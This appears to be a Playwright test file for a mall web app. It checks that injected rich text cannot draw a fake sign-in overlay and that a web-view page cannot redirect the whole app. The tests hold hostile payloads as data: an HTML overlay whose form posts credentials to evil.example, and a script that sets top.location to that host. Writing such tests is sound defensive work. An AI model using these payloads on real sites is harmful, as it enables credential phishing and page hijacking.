/*
 * Checks that text and pages from outside the app can neither draw a sign-in form over it nor send
 * it elsewhere. The first test is generated once for each row of PLACES, which gives the route to
 * open, the response to alter and the field that takes the form. The alteration is in place before
 * the route is opened, so the page's own request receives it. The second test answers both outside
 * hosts itself and follows a tap inside the web view's frame.
 */
import { test, expect, type Page } from '@playwright/test'
import { expectOnTop, mallData, onPath, pageAt, resetMall, signIn, topPage } from './helpers'

test.beforeEach(async ({ page }) => {
  await resetMall(page)
})

// a sign-in form laid over the whole screen, as a hostile shop's text would bring it
const FAKE_SIGN_IN =
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;background:#fff">' +
  '<form action="https://evil.example/login"><p>登录已过期，请重新登录</p><input name="user"><input type="password" name="pw"><button>登录</button></form></div>'

/** Answers `path` with the mall's record, `put` placing the hostile text in it. */
async function hostile(page: Page, path: string, put: (body: any) => void) {
  // The request still reaches the mall, and its status and headers are kept. `put` changes the
  // parsed body in place; what it returns is ignored.
  await page.route(onPath(path), async (route) => {
    const res = await route.fetch()
    const body = await res.json()
    put(body)
    await route.fulfill({ response: res, json: body })
  })
}

/**
 * `route` is a function because a row may have to look up an id first. `put` follows each
 * response's own shape: the article has `content` at the top level, the others nest their field
 * under `data`.
 */
const PLACES: [string, { route: (token: string, page: Page) => Promise<string>; path: string; put: (body: any) => void }][] = [
  ['the goods description', { route: async () => 'pages/goodsDetail/goodsDetail?id=3', path: '/api/v4/goods/show', put: (b) => (b.data.goods_desc = FAKE_SIGN_IN) }],
  ['the group-buy description', { route: async () => 'pagesA/team/detail/detail?goods_id=1', path: '/api/v4/team/detail', put: (b) => (b.data.goods_info.goods_desc = FAKE_SIGN_IN) }],
  ['an article', { route: async () => 'pages/information/industry/industryDetail?article_id=100', path: '/api/v4/information/detail', put: (b) => (b.content = FAKE_SIGN_IN) }],
  [
    "the seller's after-sales reply",
    {
      // Takes the first record of the signed-in user's own list, so at least one must exist: an
      // empty list throws here, before the page is opened.
      route: async (token, page) => {
        const list = await mallData(page, '/api/v4/refound', { token, query: { page: 1, size: 10 } })
        return 'pages/user/afterSales/detail?ret_id=' + list[0].ret_id
      },
      path: '/api/v4/refound/returndetail',
      put: (b) => (b.data.return_back_info = FAKE_SIGN_IN),
    },
  ],
]

for (const [where, p] of PLACES) {
  test(`a sign-in form in ${where} is not shown, and nothing covers the title bar`, async ({ page }) => {
    const token = await signIn(page)
    const route = await p.route(token, page)
    // Has to come before `goto`: a route handler catches just the requests made after it is
    // registered.
    await hostile(page, p.path, p.put)
    await page.goto('/#/' + route)
    const shown = pageAt(page, route.split('?')[0])
    const text = shown.locator('.hpj-rich-text', { hasText: '登录已过期，请重新登录' })
    await text.scrollIntoViewIfNeeded()
    await expect(text).toBeVisible()
    // The visible text above proves the altered record was drawn. Without that wait, a count of
    // zero would also pass on a page still loading.
    await expect(shown.locator('form, input[type="password"], .hpj-rich-text input, .hpj-rich-text button')).toHaveCount(0)
    await expectOnTop(topPage(page).locator('.hpj-navbar__back'), { corners: true })
  })
}

test('a page in the web view that sends the whole app away after a tap leaves the app where it was', async ({ page, baseURL }) => {
  const trap = 'https://outside.example/trap'
  const left: string[] = []
  await page.route('https://outside.example/**', (route) =>
    route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: `<!doctype html><meta charset="utf-8"><button id="go">领取红包</button><p id="said"></p><script>
document.getElementById('go').onclick = function () {
  try { top.location = 'https://evil.example/'; document.getElementById('said').textContent = '已跳转' }
  catch (e) { document.getElementById('said').textContent = '未能跳转' }
}</script>`,
    }),
  )
  // Answered rather than aborted, so a navigation that got through would really load and show in
  // both `left` and the page's address.
  await page.route('https://evil.example/**', (route) => {
    left.push(route.request().url())
    return route.fulfill({ contentType: 'text/html', body: '<p>evil</p>' })
  })
  // Base64 may contain `+`, `/` and `=`, hence the percent-encoding on top.
  await page.goto('/#/pages/web-view/web-view?url=' + encodeURIComponent(Buffer.from(trap).toString('base64')))
  const site = page.frameLocator('.hpj-page[data-route="pages/web-view/web-view"] iframe')
  await site.getByRole('button', { name: '领取红包' }).click()
  // This text comes from the `catch` branch, so the assignment to `top.location` threw. Waiting
  // for it also puts the two plain checks below, which do not retry, after the attempt.
  await expect(site.locator('#said')).toHaveText('未能跳转')
  expect(left).toEqual([])
  expect(page.url()).toMatch(new RegExp('^' + baseURL + '/#/pages/web-view/web-view'))
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/web-view/web-view')
})
